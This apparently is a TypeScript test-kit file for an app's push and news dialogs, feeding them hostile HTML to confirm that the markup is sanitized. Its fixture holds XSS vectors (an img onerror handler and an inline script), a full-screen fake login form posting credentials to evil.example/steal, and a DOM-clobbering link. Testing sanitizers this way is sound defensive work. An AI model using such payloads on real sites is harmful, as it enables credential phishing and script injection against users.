import type { Injector } from '../../../../core/registry/registry';
import { newsReadDialog, type NewsRecord } from '../../../../ui/components/kit-dialogs/news-read';
import { pushDisabledDialog } from '../../../../ui/components/kit-dialogs/push-disabled';
import { pushMessageDialog, type PushPayload } from '../../../../ui/components/kit-dialogs/push-message';
import type { KitCheckSection } from '../kit-check-section';

/**
 * Outside markup as a push or a news item may bring it: bold text and a link must stay, the image's error
 * handler and the script must never run (each would count itself in `window.kitCheckRan`), and the fake
 * sign-in over the whole screen, the plain http link and the element named as a global must not be shown.
 */
export const KIT_HOSTILE_MARKUP =
  '<p><b>Sconto del 20%</b> su tutti i trattamenti colore. <a href="https://brand.example/promo">Scopri la promozione</a></p>' +
  '<img src="missing-picture.png" alt="" onerror="window.kitCheckRan = (window.kitCheckRan || 0) + 1">' +
  '<script>window.kitCheckRan = (window.kitCheckRan || 0) + 1</script>' +
  '<div style="position: fixed; inset: 0; z-index: 9999; background-color: white"><form action="https://evil.example/steal"><p>Sessione scaduta</p>' +
  '<input name="username"><input type="password" name="password"><button>Accedi</button></form></div>' +
  '<a id="cordova" href="http://evil.example/app">Aggiorna</a>';

export const KIT_PUSH: PushPayload = {
  title: 'Quillmate',
  additionalData: { title: 'Nuova promozione', content: KIT_HOSTILE_MARKUP, foreground: true },
};

export const KIT_NEWS: NewsRecord = {
  title: 'Nuova linea colore',
  header1: 'Header of the item',
  remote: { header1: '<b>Dal 1° marzo</b> in tutti i saloni<img src="missing-header.png" alt="" onerror="window.kitCheckRan = (window.kitCheckRan || 0) + 1">' },
  header2: 'Formazione per tutto lo staff',
  body: KIT_HOSTILE_MARKUP,
  footer: 'La direzione',
  picture: { image: 'res/common/media/image-not-available.png' },
  type: 'SIMPLEURL',
  simpleUrlAction: 'https://brand.example/linea-colore',
};

/** The push message, the push-disabled warning and the news reading dialog, each opened by a button. */
export const KIT_DIALOG_SECTIONS: readonly KitCheckSection[] = [
  {
    id: 'kit-dialogs',
    title: 'Push, push-disabled and news dialogs',
    template: `<div class="KitCheck-KitDialogs">
      <button type="button" class="btn KitCheck-OpenPush" @click="vm.push()">{{ t('COMMON.ENTITIES.NOTIFICATIONS') }}</button>
      <button type="button" class="btn KitCheck-OpenPushDisabled" @click="vm.pushDisabled()">{{ t('COMMON.MESSAGES.TITLES.WARNING') }}</button>
      <button type="button" class="btn KitCheck-OpenNews" @click="vm.news()">{{ t('COMMON.ENTITIES.NEWS') }}</button>
    </div>`,
    state: (injector: Injector) => {
      const modals = injector.get('$$Modal');
      const root = injector.get('$rootScope');
      return {
        push: () => void modals.create(pushMessageDialog(structuredClone(KIT_PUSH)), root),
        pushDisabled: () => void modals.create(pushDisabledDialog(), root),
        news: () => void modals.create(newsReadDialog(structuredClone(KIT_NEWS)), root),
      };
    },
  },
];
